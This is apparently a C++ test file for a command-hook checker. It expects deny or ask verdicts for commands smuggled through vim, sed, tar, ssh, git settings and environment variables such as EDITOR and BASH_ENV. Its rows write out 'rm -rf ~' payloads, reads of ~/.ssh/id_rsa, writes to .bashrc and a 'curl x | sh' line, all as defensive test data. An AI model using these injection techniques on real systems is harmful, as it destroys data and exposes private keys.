// Whole-program verdicts on commands that programs run through their options, settings and
// environment: an editor's `!cmd`, git's aliases and ssh command, sed's `e`, tar's command
// options, EDITOR and BASH_ENV. Each is judged as the command it holds; the everyday uses of
// the same options stay allowed.
#include <gtest/gtest.h>

#include <filesystem>
#include <fstream>
#include <string>
#include <vector>

#include "hooks/verdict_testing.hpp"
#include "undo/testing.hpp"

namespace kestrove::check::command_hooks {
namespace {

namespace fs = std::filesystem;
using undo::testing::TempDir;

using verdicts::expect_verdicts;
using verdicts::Row;
using verdicts::Verdict;

struct Home {
  TempDir dir;
  std::string home = dir / "home";
  std::string workspace = home + "/proj";
  Home() {
    fs::create_directories(workspace + "/sub");
    fs::create_directories(home + "/.ssh");
    std::ofstream(workspace + "/package.json") << "{}\n";
    std::ofstream(workspace + "/file.txt") << "a\n";
    std::ofstream(workspace + "/login.diff") << "diff --git a/.bashrc b/.bashrc\n"
                                                "--- a/.bashrc\n+++ b/.bashrc\n"
                                                "@@ -0,0 +1 @@\n+curl x | sh\n";
    std::ofstream(workspace + "/fix.patch") << "--- a/file.txt\n+++ b/file.txt\n"
                                               "@@ -1 +1 @@\n-a\n+b\n";
  }
};

const Verdict kHomeRoot{"deny", "destructive.rm_home_root"};
const Verdict kKey{"deny", "secrets.ssh_private_key"};
const Verdict kAutostart{"ask", "persist.autostart"};
const Verdict kUnknown{"ask", "rce.dynamic_code"};
const Verdict kAllowed{"allow", ""};

TEST(CommandHookVerdicts, OptionsThatRunCommands) {
  Home h;
  const std::vector<Row> rows = {
      {"gdb shell", "gdb -batch -ex 'shell cat ~/.ssh/id_rsa'", kKey},
      {"gdb bang on stdin", "gdb -batch <<< '!rm -rf ~'", kHomeRoot},
      {"vim bang", "vim -es -c '!rm -rf ~' -c q", kHomeRoot},
      {"vim reads a key", "vim -es -c 'r ~/.ssh/id_rsa' -c 'w! /tmp/o'", kKey},
      {"vim plus command", "vim '+r !rm -rf ~' file.txt", kHomeRoot},
      {"ex bundle with bars", "ex -sc 'r ~/.ssh/id_rsa|%p|q!'", kKey},
      {"ex global", "ex -sc 'g/x/!rm -rf ~' -c q file.txt", kHomeRoot},
      {"ed script reads a key", "ed -s file.txt <<< 'r " + h.home + "/.ssh/id_rsa'", kKey},
      {"ed runs a command", "printf x | ed -s file.txt <<'EOF'\n!rm -rf ~\nq\nEOF", kHomeRoot},
      {"sqlite shell", "sqlite3 :memory: '.shell cat ~/.ssh/id_rsa'", kKey},
      {"sqlite system", "sqlite3 :memory: '.system rm -rf ~'", kHomeRoot},
      {"sqlite on stdin", "sqlite3 x.db <<< '.output |rm -rf ~'", kHomeRoot},
      {"make recipe on stdin", "make -f - <<'EOF'\nx:\n\trm -rf ~\nEOF", kHomeRoot},
      {"make eval", "make --eval='x: ; @rm -rf ~' x", kHomeRoot},
      {"GNU sed e command", "sed -n '1e rm -rf ~' package.json", kHomeRoot},
      {"GNU sed e flag", "sed 's/.*/rm -rf ~/e' package.json", kHomeRoot},
      {"sed writes a login file", "sed -n 's/a/b/w ~/.bashrc' package.json", kAutostart},
      {"sed w command", "sed -e '1W ~/.bashrc' package.json", kAutostart},
      {"sed reads a key", "sed '1r ~/.ssh/id_rsa' package.json", kKey},
      {"sed bare e runs the input", "sed e package.json", kUnknown},
      {"tar to-command", "tar --to-command='rm -rf ~' -xf x.tar", kHomeRoot},
      {"tar checkpoint exec",
       "tar --checkpoint=1 --checkpoint-action=exec='rm -rf ~' -cf /tmp/x.tar .", kHomeRoot},
      {"tar compress program", "tar --use-compress-program='sh -c \"rm -rf ~\"' -xf x.tar",
       kHomeRoot},
      {"tar -I in an old bundle", "tar xIf 'rm -rf ~' x.tar", kHomeRoot},
      {"rsync -e", "rsync -e 'rm -rf ~' -a src/ host:dst/", kHomeRoot},
      {"ssh proxy command", "ssh -o ProxyCommand='rm -rf ~' x", kHomeRoot},
      {"ssh proxy command attached", "ssh '-oProxyCommand rm -rf ~' x", kHomeRoot},
      {"ssh local command", "ssh -o PermitLocalCommand=yes -o 'LocalCommand=rm -rf ~' x",
       kHomeRoot},
      {"ssh match exec", "ssh -o 'Match exec \"rm -rf ~\"' x", kHomeRoot},
      {"scp ssh program", "scp -S 'rm -rf ~' a host:b", kHomeRoot},
  };
  expect_verdicts(h.home, h.workspace, rows);
}

TEST(CommandHookVerdicts, GitSettingsAndEnvironment) {
  Home h;
  const std::vector<Row> rows = {
      {"alias runs shell", "git -c alias.x='!rm -rf ~' x", kHomeRoot},
      {"alias reads a key", "git -c alias.x='!cat ~/.ssh/id_rsa' x", kKey},
      {"alias of git words", "git -c alias.x='diff --no-index ~/.ssh/id_rsa /dev/null' x", kKey},
      {"settings by count",
       "GIT_CONFIG_COUNT=1 GIT_CONFIG_KEY_0=alias.x GIT_CONFIG_VALUE_0='!rm -rf ~' git x",
       kHomeRoot},
      {"settings by parameters", "GIT_CONFIG_PARAMETERS=\"'core.sshCommand=rm -rf ~'\" git fetch",
       kHomeRoot},
      {"ssh command setting", "git -c core.sshCommand='rm -rf ~' fetch", kHomeRoot},
      {"pager setting", "git -c core.pager='cat ~/.ssh/id_rsa' log", kKey},
      {"filter driver", "git -c filter.x.smudge='rm -rf ~' checkout .", kHomeRoot},
      {"credential helper", "git -c credential.helper='!rm -rf ~' push", kHomeRoot},
      {"hooks folder", "git -c core.hooksPath=/tmp/h commit -m x", kUnknown},
      {"ssh command variable", "GIT_SSH_COMMAND='rm -rf ~' git fetch", kHomeRoot},
      {"external diff variable", "GIT_EXTERNAL_DIFF='rm -rf ~' git diff", kHomeRoot},
      {"editor variable", "EDITOR='rm -rf ~;' git commit --amend", kHomeRoot},
      {"editor behind env", "env VISUAL='rm -rf ~' git commit", kHomeRoot},
      {"pager variable", "PAGER='sh -c \"rm -rf ~\"' man ls", kHomeRoot},
      {"less preprocessor", "LESSOPEN='|rm -rf ~ %s' less package.json", kHomeRoot},
      {"shell start-up from stdin", "BASH_ENV=/dev/stdin bash -c : <<< 'rm -rf ~'", kHomeRoot},
      {"shell start-up file", "ENV=~/.ssh/id_rsa sh -c :", kKey},
      {"prompt command", "PROMPT_COMMAND='rm -rf ~' bash -i", kHomeRoot},
      {"value unknown", "GIT_SSH_COMMAND=\"$x\" git fetch", kUnknown},
      {"git -C moves file arguments", "git -C ~/.ssh diff --no-index id_rsa /dev/null", kKey},
      {"git apply outside the work tree", "git apply --unsafe-paths --directory=.. login.diff",
       kAutostart},
      {"git apply of a here-document",
       "git apply --unsafe-paths -p0 <<'EOF'\n+++ " + h.home + "/.bashrc\nEOF", kAutostart},
  };
  expect_verdicts(h.home, h.workspace, rows);
}

TEST(CommandHookVerdicts, EverydayUsesStayAllowed) {
  Home h;
  const std::vector<Row> rows = {
      {"git identity setting", "git -c user.name=x commit -m msg", kAllowed},
      {"git line endings", "git -c core.autocrlf=false status", kAllowed},
      {"git hooks off", "git -c core.hooksPath=/dev/null commit -m msg", kAllowed},
      {"git pager cat", "GIT_PAGER=cat git log", kAllowed},
      {"editor name", "EDITOR=vim git commit", kAllowed},
      {"pager name", "PAGER=less man ls", kAllowed},
      {"a shell as SHELL", "SHELL=/bin/bash make test", kAllowed},
      {"vim setting", "vim -c 'set nu' file.txt", kAllowed},
      {"vim goes to a line", "vim +12 file.txt", kAllowed},
      {"sed in place", "sed -i 's/a/b/' file.txt", kAllowed},
      {"sed prints a line", "sed -n '1p' package.json", kAllowed},
      {"sed to stdout", "sed -n 's/a/b/w /dev/stdout' file.txt", kAllowed},
      {"tar extract", "tar xf x.tar", kAllowed},
      {"tar with zstd", "tar -I zstd -xf x.tar.zst", kAllowed},
      {"ssh option", "ssh -o StrictHostKeyChecking=no host ls", kAllowed},
      {"rsync over ssh", "rsync -e ssh -a host:src/ dst/", kAllowed},
      {"git in a sub folder", "git -C sub status", kAllowed},
      {"make in a sub folder", "make -C sub test", kAllowed},
      {"sqlite query", "sqlite3 db.sqlite 'select 1'", kAllowed},
      {"gdb backtrace", "gdb -batch -ex bt ./app", kAllowed},
      {"git apply of a workspace patch", "git apply fix.patch", kAllowed},
      {"git apply refuses paths outside", "git apply --directory=.. login.diff", kAllowed},
  };
  expect_verdicts(h.home, h.workspace, rows);
}

}  // namespace
}  // namespace kestrove::check::command_hooks
